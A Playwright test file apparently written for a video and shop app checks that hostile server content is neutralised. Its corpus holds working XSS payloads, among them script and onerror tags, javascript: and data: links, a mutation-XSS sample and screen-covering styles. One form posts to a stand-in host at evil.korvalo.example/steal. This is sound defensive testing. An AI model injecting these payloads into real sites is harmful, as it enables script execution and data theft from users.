import type { Locator, Page } from '@playwright/test';
import { expect, passwordKept, screen, signIn, test } from './fixtures';
import { hitsItself, serve } from './viewer-views';

/**
 * Also serves as the prefix by which requests are recorded, so it has no slash at its end and each
 * path below it counts.
 */
const EVIL = 'https://evil.korvalo.example';

/** Markup that would run, open, post, restyle or cover if it were let through. */
const CORPUS = [
  `<script>__ran('script')</script>`,
  `<img src="x" onerror="__ran('onerror')">`,
  `<a href="javascript:__ran('javascript-link')">javascript link</a>`,
  `<a href="  JaVa&#x09;ScRiPt:__ran('mixed-case')">mixed case link</a>`,
  `<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">data link</a>`,
  `<a href="tel:+27110000000">phone link</a>`,
  `<svg onload="__ran('svg-onload')"><script>__ran('svg-script')</script><a href="javascript:__ran('svg-link')"><text y="20">svg link</text></a></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="__ran('mxss')"></style></mglyph></table></mtext></math>`,
  `<div style="position:fixed;inset:0;z-index:2147483647;background:red">cover</div>`,
  `<style>body{visibility:hidden} *{position:fixed!important;inset:0!important}</style>`,
  `<form action="${EVIL}/steal" method="post"><input name="q" value="x"><button>send form</button></form>`,
  `<iframe src="${EVIL}/frame" srcdoc="<script>parent.__ran('iframe')</script>"></iframe>`,
  `<object data="${EVIL}/object"></object><embed src="${EVIL}/embed">`,
  `<base href="${EVIL}/">`,
  `<meta http-equiv="refresh" content="0;url=${EVIL}/refresh">`,
  `<details open ontoggle="__ran('ontoggle')"><summary>details</summary></details>`,
  `<a href="${EVIL}/page">web link</a>`,
].join('\n');

/** The corpus as a `content` member carries it, "<" and ">" escaped. */
const ESCAPED = CORPUS.replace(/</g, '&lt;').replace(/>/g, '&gt;');

/**
 * The first two lists live in the page and start empty with each document, so a reload drops what
 * they held. The other two live in the test and outlast a reload.
 */
interface Watch {
  /**
   * The marks left by corpus scripts that ran, such as "onerror", and "alert" for a call of that
   * function.
   */
  ran: () => Promise<string[]>;
  /** Every address the app asked the browser to open. */
  asked: () => Promise<string[]>;
  /** Every page the app opened, by address. */
  opened: string[];
  /** Every request that left for the hostile host. */
  leaked: string[];
}

/**
 * Call it before the first navigation: the init script works only in documents loaded afterwards.
 * The app's own page exists already and so isn't counted among the opened ones.
 */
async function watch(page: Page): Promise<Watch> {
  await page.addInitScript(() => {
    const ran: string[] = [];
    const asked: string[] = [];
    // One array under two names: the corpus adds to it by calling the function, and the test reads
    // it through the other name.
    Object.assign(window, { __ran: (what: string) => ran.push(what), __hits: ran, __asked: asked });
    window.alert = () => ran.push('alert');
    // Every address the app hands to the browser, whether or not a tab comes of it.
    const open = window.open.bind(window);
    // The real function is still called, so that a tab does open and the context's page event can
    // record it too. A call without an address is noted as "undefined", which fails the later
    // check for web addresses.
    window.open = (url?: string | URL, ...rest) => {
      asked.push(String(url));
      return open(url, ...rest);
    };
  });
  const opened: string[] = [];
  const leaked: string[] = [];
  page.context().on('page', (tab) => opened.push(tab.url()));
  // Listens on the context, so that requests from opened tabs are recorded like those of the app.
  // A request that the route below answers still raises this event.
  page.context().on('request', (request) => {
    if (request.url().startsWith(EVIL)) leaked.push(request.url());
  });
  await page
    .context()
    .route(`${EVIL}/**`, (route) =>
      route.fulfill({ contentType: 'text/html', body: '<title>outside</title>' }),
    );
  return {
    ran: () => page.evaluate(() => (window as unknown as { __hits: string[] }).__hits),
    asked: () => page.evaluate(() => (window as unknown as { __asked: string[] }).__asked),
    opened,
    leaked,
  };
}

/** Answers a markup action with `body`; every other request goes on as before. */
const serveMarkup = (page: Page, action: string, body: string) =>
  page.route('**/apps/applogin.php', (route) =>
    new URLSearchParams(route.request().postData() ?? '').get('action') === action
      ? route.fulfill({ contentType: 'text/html', body })
      : route.fallback(),
  );

const tapHome = (page: Page, name: string) =>
  screen(page, 'home').getByRole('button', { name, exact: true }).click();

/**
 * The button's name must start with the label and a space, with more text allowed after it. The
 * label goes into the pattern unescaped, so it has to be a plain word.
 */
async function openStoreCategory(page: Page, label: string) {
  await tapHome(page, 'Online shop');
  await screen(page, 'onlinestore')
    .getByRole('button', { name: new RegExp(`^${label} `) })
    .click();
}

/**
 * One video whose texts are the corpus and whose addresses are scripts. Each script reports its
 * own word, so a failure tells which field was run.
 */
const entry = {
  id: '901',
  name: CORPUS,
  description: CORPUS,
  type: 'video',
  url: `javascript:__ran('video-url')`,
  pic: `javascript:__ran('pic')`,
  idt: 'tv.korvalo.901.mp4',
  mobilink: `javascript:__ran('mobilink')`,
};

/**
 * One spot where server data is shown. The open step relies on a signed-in viewer with home on
 * show, and has to end on the named screen.
 */
interface Place {
  name: string;
  screen: string;
  /** Answers the screen's requests with the corpus and shows the screen. */
  open(page: Page): Promise<void>;
  /** The element that shows the markup. */
  markup: (page: Page) => Locator;
}

const PLACES: Place[] = [
  {
    name: 'a video entry: list row, detail name and description, its addresses',
    screen: 'prerecorded',
    open: async (page) => {
      // Replaced before the tap, since a request sent earlier would get the ordinary answer. The
      // list travels as a JSON string inside the JSON answer, hence the inner stringify.
      await serve(page, { getVideos: { status: 1, videos: JSON.stringify([entry]) } });
      await tapHome(page, 'Pre-recorded videos');
      await screen(page, 'prerecorded').locator('section button').first().click();
      await expect(screen(page, 'prerecorded').locator('.detail-desc')).toBeVisible();
      // Unfolds a shortened description, so that the links further down can be tapped too. The
      // visibility check answers at once, so a description without the button costs no wait.
      const readMore = page.getByRole('button', { name: /^Read more/ });
      if (await readMore.isVisible()) await readMore.click();
    },
    markup: (page) => screen(page, 'prerecorded').locator('.detail-desc'),
  },
  {
    name: 'the live text and the latest videos',
    screen: 'livestream',
    open: async (page) => {
      await serve(page, {
        getlivedata: { status: 1, content: ESCAPED },
        getLastVids: { status: 1, videos: JSON.stringify([entry]) },
      });
      await tapHome(page, 'Live camera');
      // The tapping step finds nothing to tap in an empty block and would pass without testing
      // anything, so the text has to be there first.
      await expect(screen(page, 'livestream').locator('.live-text')).not.toBeEmpty();
    },
    markup: (page) => screen(page, 'livestream').locator('.live-text'),
  },
  {
    name: 'a song preview',
    screen: 'preview_song',
    open: async (page) => {
      await serve(page, {
        getPreviewSong: { status: 1, url: entry.url, name: CORPUS, desc: CORPUS },
      });
      await openStoreCategory(page, 'Songs');
      // Any song will do: the replaced answer is the same for each.
      await screen(page, 'onlinestore')
        .getByRole('button', { name: 'PREVIEW', exact: true })
        .first()
        .click();
      await expect(screen(page, 'preview_song').locator('.detail-desc')).not.toBeEmpty();
    },
    markup: (page) => screen(page, 'preview_song').locator('.detail-desc'),
  },
  {
    name: 'a markup screen',
    screen: 'productions',
    open: async (page) => {
      // This action is answered with the markup itself as HTML, so the corpus goes out unescaped
      // and not inside a JSON member.
      await serveMarkup(page, 'productions', CORPUS);
      await openStoreCategory(page, 'Productions');
    },
    markup: (page) => screen(page, 'productions').locator('.server-content'),
  },
  {
    name: 'a content screen',
    screen: 'wildgame',
    open: async (page) => {
      await serve(page, { wildgameData: { status: 1, content: ESCAPED } });
      await openStoreCategory(page, 'Wildgame');
    },
    markup: (page) => screen(page, 'wildgame').locator('.server-content'),
  },
  {
    name: 'the census block',
    screen: 'census',
    open: async (page) => {
      await serve(page, { censusData: { status: 1, content: ESCAPED } });
      await tapHome(page, 'Live camera');
      await screen(page, 'livestream').getByRole('button', { name: 'Census' }).click();
    },
    markup: (page) => screen(page, 'census').locator('.census-block'),
  },
  {
    name: 'a notice in the inbox',
    screen: 'messages',
    open: async (page) => {
      const notice = { title: CORPUS, type: 'general', date: '2026/1/2 3:04:05', message: CORPUS };
      await page.evaluate(
        (stored) => localStorage.setItem('notifications', stored),
        JSON.stringify([{ ...notice, read: false }]),
      );
      // The store is read at start: a fresh run with the inbox in place signs in by itself.
      await passwordKept(page);
      await page.reload();
      await expect(screen(page, 'home')).toBeVisible();
      await tapHome(page, 'Settings');
      await screen(page, 'profile').getByRole('button', { name: 'Messages' }).click();
    },
    markup: (page) => screen(page, 'messages').locator('.notice-body'),
  },
];

/** Taps every link and button inside the markup, then checks the app's own Back still takes the tap. */
async function tapEverything(markup: Locator) {
  const targets = markup.locator('a, area, button, summary');
  // The count is read again in each round, because a tap may add or remove targets.
  for (let i = 0; i < (await targets.count()); i++) {
    // Force skips the checks for a covered or moving element. A target that still can't be clicked
    // within two seconds is passed over: the verdict comes from the records, not from the clicks.
    await targets
      .nth(i)
      .click({ force: true, timeout: 2000 })
      .catch(() => undefined);
  }
}

test.describe('hostile server content', () => {
  for (const place of PLACES) {
    test(`${place.name}: nothing runs, only web pages open, nothing covers the screen`, async ({
      page,
    }) => {
      const seen = await watch(page);
      await signIn(page);
      // Kept to find out later whether a form, a refresh or a link has moved the app's own page.
      const start = page.url();
      await place.open(page);
      const shown = screen(page, place.screen);
      // The corpus has a style rule that hides the body; if it took effect, the screen would
      // already fail here.
      await expect(shown).toBeVisible();
      const markup = place.markup(page);
      await expect(markup.first()).toBeVisible();
      await tapEverything(markup.first());
      // That nothing happens can't be polled for, so late effects get a fixed time to show up.
      await page.waitForTimeout(300);

      expect(await seen.ran()).toEqual([]);
      // No opened tab at all passes as well; the rule is only about the kind of address.
      expect(seen.opened.every((url) => /^https?:/.test(url))).toBe(true);
      // Compares the offending addresses with an empty list, so that a failure prints them.
      expect((await seen.asked()).filter((url) => !/^https?:/.test(url))).toEqual([]);
      // The plain web link is the one address the app may follow. A request for the form, frame,
      // object, embed or refresh address means that the element took effect.
      expect(seen.leaked.every((url) => url === `${EVIL}/page`)).toBe(true);
      expect(page.url()).toBe(start);
      // A base element let through would move this to the hostile host, and the page's relative
      // addresses with it.
      expect(await page.evaluate(() => document.baseURI)).toBe(new URL('/', start).href);
      // These elements have to be gone from the markup, not merely without effect.
      expect(
        await markup
          .first()
          .locator('script, iframe, object, embed, form, style, base, meta')
          .count(),
      ).toBe(0);
      // Checked last, with the markup still on show: a cover from the corpus would take the tap in
      // place of Back.
      const back = shown.getByRole('button', { name: 'Back' }).first();
      expect(await hitsItself(back)).toBe(true);
      await back.click();
      await expect(markup.first()).toBeHidden();
    });
  }

  test('banners and payment links with hostile addresses open nothing', async ({ page }) => {
    const seen = await watch(page);
    // Served before the sign-in, since home shows the banners as soon as it opens. The third
    // banner has an ordinary web address, which the checks below allow to open.
    await serve(page, {
      getBottomAdvert2: {
        status: 1,
        banners: JSON.stringify(
          [
            `javascript:__ran('banner')`,
            'data:text/html,<script>alert(1)</script>',
            `${EVIL}/ad`,
          ].map((url, at) => ({
            url,
            pic: `javascript:__ran('pic')`,
            desc: `Advert ${at + 1}`,
            inapp: 'No',
          })),
        ),
      },
      getPlimusLink: {
        status: 1,
        link: `javascript:__ran('buy');window.open('data:text/html,x')`,
        currency: '$',
        cost: '1',
      },
    });
    await signIn(page);
    const adverts = screen(page, 'home').getByRole('button', { name: /^Advert / });
    for (let i = 0; i < (await adverts.count()); i++) {
      await adverts
        .nth(i)
        .click({ force: true })
        .catch(() => undefined);
    }
    await openStoreCategory(page, 'Songs');
    const buy = page.getByRole('button', { name: /^Buy NOW/ });
    // At most two are tapped; each request for a payment link gets the same answer.
    for (let i = 0; i < Math.min(2, await buy.count()); i++) await buy.nth(i).click();
    await page.waitForTimeout(700);
    // Closes the messages one by one, as another may follow, so that the store is clear for the
    // last check.
    while (await page.getByRole('alertdialog').isVisible()) {
      await page.getByRole('alertdialog').getByRole('button', { name: 'OK' }).click();
    }

    expect(await seen.ran()).toEqual([]);
    expect(seen.opened.every((url) => /^https?:/.test(url))).toBe(true);
    expect((await seen.asked()).filter((url) => !/^https?:/.test(url))).toEqual([]);
    await expect(screen(page, 'onlinestore')).toBeVisible();
  });
});
